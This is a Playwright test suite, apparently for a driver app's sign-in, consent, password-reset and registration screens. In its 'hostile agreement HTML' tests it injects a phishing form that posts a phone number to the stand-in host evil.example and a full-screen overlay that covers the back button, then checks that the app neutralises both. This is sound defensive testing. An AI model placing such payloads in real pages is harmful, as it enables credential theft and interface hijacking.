import type { APIRequestContext, Page } from '@playwright/test';
import { expect, openApp, pushNamed, test } from './fixtures';
import { touchHold } from './touch';

const demoPhone = '13912345678';
const demoPassword = 'driver123';

const routeNames = (page: Page) => page.evaluate(() => window.__driverApp?.routeNames());

const stored = (page: Page, key: string) =>
  page.evaluate((k) => {
    const text = localStorage.getItem(`kv:default:${k}`);
    return text === null ? undefined : (JSON.parse(text) as unknown);
  }, key);

/** The app starts as if the driver had accepted the agreements before. */
async function consentGiven(page: Page) {
  await page.addInitScript(() => {
    if (localStorage.getItem('kv:default:authProtocol') === null)
      localStorage.setItem('kv:default:authProtocol', JSON.stringify('yes'));
  });
}

/** The last SMS code the stand-in server sent to `phone` for `type`. */
async function smsCode(request: APIRequestContext, phone: string, type: string): Promise<string> {
  const reply = await request.get(`/__control/sms?phone=${phone}&type=${type}`);
  expect(reply.ok()).toBe(true);
  return ((await reply.json()) as { code: string }).code;
}

// A new toast replaces the one shown, which fades out beside it for a moment.
const toast = (page: Page, text: string) =>
  page.locator('.toast-layer').getByText(text, { exact: true }).last();

/** The screen of route `name`, leaving out one that is still sliding out. */
const shown = (page: Page, name: string) => page.locator(`[data-route="${name}"]:not([aria-hidden="true"])`);
const loginScreen = (page: Page) => shown(page, 'LOGIN_PAGE');
const dialog = (page: Page) => page.getByRole('dialog');

test.describe('consent', () => {
  test('the first start shows the consent dialog, whose links open the two agreements', async ({ page }) => {
    await openApp(page);
    await expect(dialog(page).getByText('用户隐私政策和服务协议')).toBeVisible();
    await expect(dialog(page).getByRole('button')).toHaveText([
      '《服务协议》',
      '《隐私政策》',
      '不同意',
      '同意',
    ]);
    await page.screenshot({ path: 'test-results/sign-in-consent.png', animations: 'disabled' });

    await dialog(page).getByRole('button', { name: '《服务协议》' }).click();
    const agreement = page.locator('.protocol-privacy');
    await expect(agreement.locator('.app-bar')).toHaveText('用户协议');
    await expect(agreement.getByText('用户服务协议')).toBeVisible();
    await page.screenshot({ path: 'test-results/sign-in-agreement.png', animations: 'disabled' });
    await agreement.locator('.adm-nav-bar-back').click();
    await expect(agreement).toHaveCount(0);

    await dialog(page).getByRole('button', { name: '《隐私政策》' }).click();
    await expect(agreement.locator('.app-bar')).toHaveText('隐私政策');
    await expect(agreement.getByText('更新日期：2025年1月1日')).toBeVisible();
    await page.goBack();
    await expect(agreement).toHaveCount(0);
    await expect(dialog(page).getByText('用户隐私政策和服务协议')).toBeVisible();
  });

  test('refusing exits the app, and the next start asks again', async ({ page }) => {
    await openApp(page);
    await dialog(page).getByRole('button', { name: '不同意' }).click();
    await expect(page.getByTestId('app-exited')).toBeVisible();
    await expect(loginScreen(page)).toHaveCount(0);
    expect(await routeNames(page)).toHaveLength(1);
    expect(await stored(page, 'authProtocol')).toBe('no');

    await page.reload();
    await expect(dialog(page).getByText('用户隐私政策和服务协议')).toBeVisible();
  });

  test('accepting asks for notifications and location, at this start and the next', async ({
    page,
    context,
  }) => {
    await context.grantPermissions(['geolocation', 'notifications']);
    await context.setGeolocation({ latitude: 29.56, longitude: 106.55 });
    await page.addInitScript(() => {
      const asked: string[] = [];
      (window as unknown as { __asked: string[] }).__asked = asked;
      const request = Notification.requestPermission.bind(Notification);
      Notification.requestPermission = () => {
        asked.push('notification');
        return request();
      };
      const locate = navigator.geolocation.getCurrentPosition.bind(navigator.geolocation);
      navigator.geolocation.getCurrentPosition = (...args) => {
        asked.push('location');
        locate(...args);
      };
    });
    const asked = () => page.evaluate(() => (window as unknown as { __asked: string[] }).__asked);
    await openApp(page);
    await expect(dialog(page)).toBeVisible();
    expect(await asked()).toEqual([]);

    await dialog(page).getByRole('button', { name: '同意', exact: true }).click();
    await expect(dialog(page)).toHaveCount(0);
    await expect.poll(asked).toEqual(['notification', 'location']);
    expect(await stored(page, 'authProtocol')).toBe('yes');

    await page.reload();
    await expect.poll(asked).toEqual(['notification', 'location']);
    await expect(dialog(page)).toHaveCount(0);
  });
});

test.describe('login', () => {
  test.beforeEach(async ({ page }) => consentGiven(page));

  test('a password login stores the reply without its tokens and opens the main page', async ({ page }) => {
    await openApp(page);
    const login = loginScreen(page);
    await login.getByLabel('输入手机号').fill(demoPhone);
    await login.getByLabel('输入密码').fill(demoPassword);
    await page.screenshot({ path: 'test-results/sign-in-login.png', animations: 'disabled' });
    await login.getByRole('button', { name: '登录', exact: true }).click();

    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
    const token = await stored(page, 'token');
    expect(typeof token === 'string' && token.length > 0).toBe(true);
    const record = JSON.parse(String(await stored(page, 'login'))) as Record<string, unknown>;
    expect(record.user_id).toEqual(expect.any(String));
    expect(record).not.toHaveProperty('token');
    expect(record).not.toHaveProperty('refresh_token');
    expect(await stored(page, 'phone')).toBe(demoPhone);
    const everything = await page.evaluate(() => JSON.stringify({ ...localStorage }));
    expect(everything).not.toContain(demoPassword);
  });

  test("a wrong password shows the server's message and keeps the form", async ({ page }) => {
    await openApp(page);
    const login = loginScreen(page);
    await login.getByLabel('输入手机号').fill(demoPhone);
    await login.getByLabel('输入密码').fill('wrong-password');
    await login.getByRole('button', { name: '登录', exact: true }).click();

    await expect(toast(page, '手机号或密码错误')).toBeVisible();
    await expect(page.getByTestId('progress-hud')).toHaveCount(0);
    expect(await routeNames(page)).toEqual(['LOGIN_PAGE']);
    await expect(login.getByLabel('输入手机号')).toHaveValue(demoPhone);
    expect(await stored(page, 'token')).toBeUndefined();
  });

  test('an SMS-code login uses the code the server sent', async ({ page, request }) => {
    await openApp(page);
    const login = loginScreen(page);
    await login.getByRole('button', { name: '短信登录' }).click();
    await login.getByLabel('输入手机号').fill(demoPhone);
    await login.getByRole('button', { name: '发送验证码' }).click();
    await expect(toast(page, '验证码发送成功！')).toBeVisible();
    await login.getByLabel('输入验证码').fill(await smsCode(request, demoPhone, 'login'));
    await login.getByRole('button', { name: '登录', exact: true }).click();
    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
  });

  test('a stored token skips the form, the consent and the permissions', async ({ page, request }) => {
    const reply = await request.post('/api/bus/common/staff/token', {
      data: { phone: demoPhone, grant_type: 'password', password: demoPassword },
    });
    const token = ((await reply.json()) as { data: { token: string } }).data.token;
    await page.addInitScript((t) => {
      localStorage.setItem('kv:default:token', JSON.stringify(t));
      localStorage.removeItem('kv:default:authProtocol');
    }, token);
    await openApp(page);
    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
    await page.waitForTimeout(1500);
    await expect(dialog(page)).toHaveCount(0);
    expect(await routeNames(page)).toEqual(['QV_MAIN_PAGE']);
  });

  test('the code button counts down from 59s and is ready again after 61 s', async ({ page }) => {
    await page.clock.install();
    await openApp(page);
    await page.clock.runFor(1500);
    const login = loginScreen(page);
    await login.getByRole('button', { name: '短信登录' }).click();
    await login.getByLabel('输入手机号').fill(demoPhone);
    const button = login.locator('.account-code-button');
    await button.click();
    await expect(toast(page, '验证码发送成功！')).toBeVisible();
    await expect(button).toBeDisabled();
    await expect(button).toHaveText('发送验证码');

    await page.clock.runFor(1000);
    await expect(button).toHaveText('59s');
    await page.clock.runFor(59_000);
    await expect(button).toHaveText('0s');
    await expect(button).toBeDisabled();
    await page.clock.runFor(1000);
    await expect(button).toHaveText('发送验证码');
    await expect(button).toBeEnabled();
  });

  test('a finger held on the logo, or on the gap under it, switches the endpoint; a tap does not', async ({
    page,
  }) => {
    await openApp(page);
    const login = loginScreen(page);
    await expect(login.getByLabel('输入手机号')).toBeVisible();
    const logo = await login.getByTestId('login-logo').boundingBox();
    if (!logo) throw new Error('no logo');
    const cdp = await page.context().newCDPSession(page);
    const centre = logo.x + logo.width / 2;
    // This build's two endpoints are the same stand-in server: each switch shows as the choice
    // written to storage again.
    const endpoint = `${new URL(page.url()).origin}/api`;
    const forgetChoice = () => page.evaluate(() => localStorage.removeItem('kv:default:environment'));
    await expect.poll(() => stored(page, 'environment')).toBe(endpoint);
    await forgetChoice();

    await page.touchscreen.tap(centre, logo.y + 30);
    await page.waitForTimeout(800);
    expect(await stored(page, 'environment')).toBeUndefined();
    await touchHold(cdp, { x: centre, y: logo.y + 30 }, 700);
    await expect.poll(() => stored(page, 'environment')).toBe(endpoint);
    await forgetChoice();
    await touchHold(cdp, { x: centre, y: logo.y + logo.height - 10 }, 1200);
    await expect.poll(() => stored(page, 'environment')).toBe(endpoint);
  });
});

test.describe('account pages', () => {
  test.beforeEach(async ({ page }) => consentGiven(page));

  test('a password reset sends the code only with "完成"; a wrong code returns to the first step', async ({
    page,
    request,
  }) => {
    await openApp(page);
    await loginScreen(page).getByRole('button', { name: '忘记密码?' }).click();
    const forget = shown(page, 'PASD_FORGET_PAGE');
    await expect(forget.getByText('重置密码')).toBeVisible();
    await forget.getByLabel('输入手机号').fill(demoPhone);
    await forget.getByRole('button', { name: '发送验证码' }).click();
    await expect(toast(page, '验证码发送成功！')).toBeVisible();
    const code = await smsCode(request, demoPhone, 'changepwd');
    await page.screenshot({ path: 'test-results/sign-in-reset.png', animations: 'disabled' });

    const edit = shown(page, 'PASD_EDIT_PAGE');
    const changeWith = async (typedCode: string) => {
      await forget.getByLabel('验证码').fill(typedCode);
      await forget.getByRole('button', { name: '下一步' }).click();
      await expect(edit.getByText('修改密码')).toBeVisible();
      await edit.getByLabel('输入新密码(不少于6位)').fill('newpass1');
      await edit.getByLabel('再次输入密码').fill('newpass1');
      await edit.getByRole('button', { name: '完成' }).click();
    };

    await changeWith('0000');
    await expect(toast(page, '验证码错误或已过期')).toBeVisible();
    await expect.poll(() => routeNames(page)).toEqual(['LOGIN_PAGE', 'PASD_FORGET_PAGE']);
    await expect(forget.getByLabel('输入手机号')).toHaveValue(demoPhone);

    await changeWith(code);
    await expect(toast(page, '密码修改成功！')).toBeVisible();
    await expect.poll(() => routeNames(page)).toEqual(['LOGIN_PAGE']);

    const login = loginScreen(page);
    await login.getByLabel('输入手机号').fill(demoPhone);
    await login.getByLabel('输入密码').fill('newpass1');
    await login.getByRole('button', { name: '登录', exact: true }).click();
    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
  });

  test('a registration creates the account and closes the page', async ({ page, request, standIn }) => {
    const phone = '13800000099';
    await openApp(page);
    await pushNamed(page, 'REGISTRY', {});
    const registry = shown(page, 'REGISTRY');
    await expect(registry.getByText('注册', { exact: true })).toBeVisible();
    await registry.getByLabel('输入手机号').fill(phone);
    await registry.getByRole('button', { name: '发送验证码' }).click();
    await expect(toast(page, '验证码发送成功！')).toBeVisible();
    await registry.getByLabel('验证码').fill(await smsCode(request, phone, 'register'));
    await registry.getByLabel('输入密码(不少于6位)').fill('secret1');
    await registry.getByLabel('再次输入密码').fill('secret1');
    await page.screenshot({ path: 'test-results/sign-in-registry.png', animations: 'disabled' });
    await registry.getByRole('button', { name: '下一步' }).click();

    await expect(toast(page, '注册成功')).toBeVisible();
    await expect.poll(() => routeNames(page)).toEqual(['LOGIN_PAGE']);
    expect(standIn.server.state.driverByPhone(phone)).toBeDefined();
  });
});

/** The next reply to `path` (after /api) is `body`, through the stand-in server's fault control. */
async function nextReply(request: APIRequestContext, path: string, body: string, contentType?: string) {
  const set = await request.post('/__control/fault', { data: { path, body, contentType, times: 1 } });
  expect(set.ok()).toBe(true);
}

test.describe('hostile agreement HTML', () => {
  const agreementReply = (content: string) => JSON.stringify({ code: 0, message: '成功', data: { content } });
  const agreement = (page: Page) => page.locator('.protocol-privacy');

  test('has no form, and its link opens in the app’s web view', async ({ page, request }) => {
    const content = [
      '<form action="https://evil.example/steal" method="post">手机号<input name="phone"><button>同意</button></form>',
      '<p>详见<a href="http://127.0.0.1:9/terms">完整条款</a></p>',
      '<img alt="标志" src="/assets/images/app_icon.png">',
    ].join('');
    await nextReply(request, '/bus/common/getCarAgreementService/12', agreementReply(content));
    await openApp(page);
    await dialog(page).getByRole('button', { name: '《服务协议》' }).click();
    await expect(agreement(page).getByText('手机号')).toBeVisible();
    await expect(agreement(page).locator('form, input, button')).toHaveCount(0);
    await expect
      .poll(() =>
        agreement(page)
          .getByAltText('标志')
          .evaluate((img: HTMLImageElement) => img.naturalWidth),
      )
      .toBeGreaterThan(0);

    const appAddress = page.url();
    await agreement(page).getByRole('link', { name: '完整条款' }).click();
    const webView = shown(page, 'CUSTOM_WEBVIEW_PAGE');
    await expect(webView.locator('.app-bar')).toHaveText('完整条款');
    expect(page.url()).toBe(appAddress);
    await page.goBack();
    await expect(webView).toHaveCount(0);
    await expect(agreement(page).getByText('手机号')).toBeVisible();
  });

  test('cannot cover the back button with a full-screen overlay', async ({ page, request }) => {
    const overlay =
      '<p>隐私政策正文</p><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏覆盖</div>';
    await nextReply(request, '/bus/common/getCarAgreementService/11', agreementReply(overlay));
    await openApp(page);
    await dialog(page).getByRole('button', { name: '《隐私政策》' }).click();
    await expect(agreement(page).getByText('全屏覆盖')).toBeVisible();
    // What a tap on the back button reaches is the back button, not the overlay.
    const back = agreement(page).locator('.adm-nav-bar-back');
    const reached = await back.evaluate((button) => {
      const box = button.getBoundingClientRect();
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return hit !== null && button.contains(hit);
    });
    expect(reached).toBe(true);
    await back.click();
    await expect(agreement(page)).toHaveCount(0);
    await expect(dialog(page).getByText('用户隐私政策和服务协议')).toBeVisible();
  });
});

test.describe('failed login', () => {
  test.beforeEach(async ({ page }) => consentGiven(page));

  const fillForm = async (page: Page) => {
    await openApp(page);
    const login = loginScreen(page);
    await login.getByLabel('输入手机号').fill(demoPhone);
    await login.getByLabel('输入密码').fill(demoPassword);
    return login;
  };

  const expectFormKept = async (page: Page) => {
    await expect(page.getByTestId('progress-hud')).toHaveCount(0);
    expect(await routeNames(page)).toEqual(['LOGIN_PAGE']);
    await expect(loginScreen(page).getByLabel('输入手机号')).toHaveValue(demoPhone);
    expect(await stored(page, 'token')).toBeUndefined();
    expect(await stored(page, 'login')).toBeUndefined();
  };

  test('without a connection shows the failure and keeps the form', async ({ page, context }) => {
    await context.route('**/api/bus/common/staff/token', (route) => route.abort('internetdisconnected'));
    const login = await fillForm(page);
    await login.getByRole('button', { name: '登录', exact: true }).click();
    await expect(toast(page, '网络连接失败！')).toBeVisible();
    await expectFormKept(page);
  });

  for (const [name, body, contentType] of [
    ['a page of HTML', '<html><body>502 Bad Gateway</body></html>', 'text/html'],
    ['a reply of something else', '{"foo":1}', undefined],
    ['a success without a token', '{"code":0,"message":"成功","data":{"user_id":"u-1"}}', undefined],
  ] as const) {
    test(`answered with ${name} is a failed login`, async ({ page, request }) => {
      await nextReply(request, '/bus/common/staff/token', body, contentType);
      const login = await fillForm(page);
      await login.getByRole('button', { name: '登录', exact: true }).click();
      await expect(toast(page, '登录失败，请重试！')).toBeVisible();
      await expectFormKept(page);
    });
  }

  test('shows a turning ring while the request runs', async ({ page, request }) => {
    const slow = await request.post('/__control/fault', {
      data: { path: '/bus/common/staff/token', delayMs: 1500, times: 1 },
    });
    expect(slow.ok()).toBe(true);
    const login = await fillForm(page);
    await login.getByRole('button', { name: '登录', exact: true }).click();
    const ring = page.getByTestId('progress-hud').getByRole('progressbar');
    await expect(page.getByTestId('progress-hud')).toContainText('登录中...');
    const look = await ring.evaluate((element) => {
      const style = getComputedStyle(element);
      return {
        arcStandsOut: style.borderTopColor !== style.borderBottomColor,
        turning: element.getAnimations().some((animation) => animation.playState === 'running'),
      };
    });
    expect(look).toEqual({ arcStandsOut: true, turning: true });
    await page.screenshot({ path: 'test-results/sign-in-loading.png' });
    await expect.poll(() => routeNames(page)).toEqual(['QV_MAIN_PAGE']);
  });
});

test('a registration with a short password says "密码不能少于6位！" as written', async ({ page }) => {
  await consentGiven(page);
  await openApp(page);
  await pushNamed(page, 'REGISTRY', {});
  const registry = shown(page, 'REGISTRY');
  await registry.getByLabel('输入手机号').fill('13800000099');
  await registry.getByLabel('验证码').fill('1234');
  await registry.getByLabel('输入密码(不少于6位)').fill('abcde');
  await registry.getByLabel('再次输入密码').fill('abcde');
  await registry.getByRole('button', { name: '下一步' }).click();
  await expect(toast(page, '密码不能少于6位！')).toBeVisible();
});
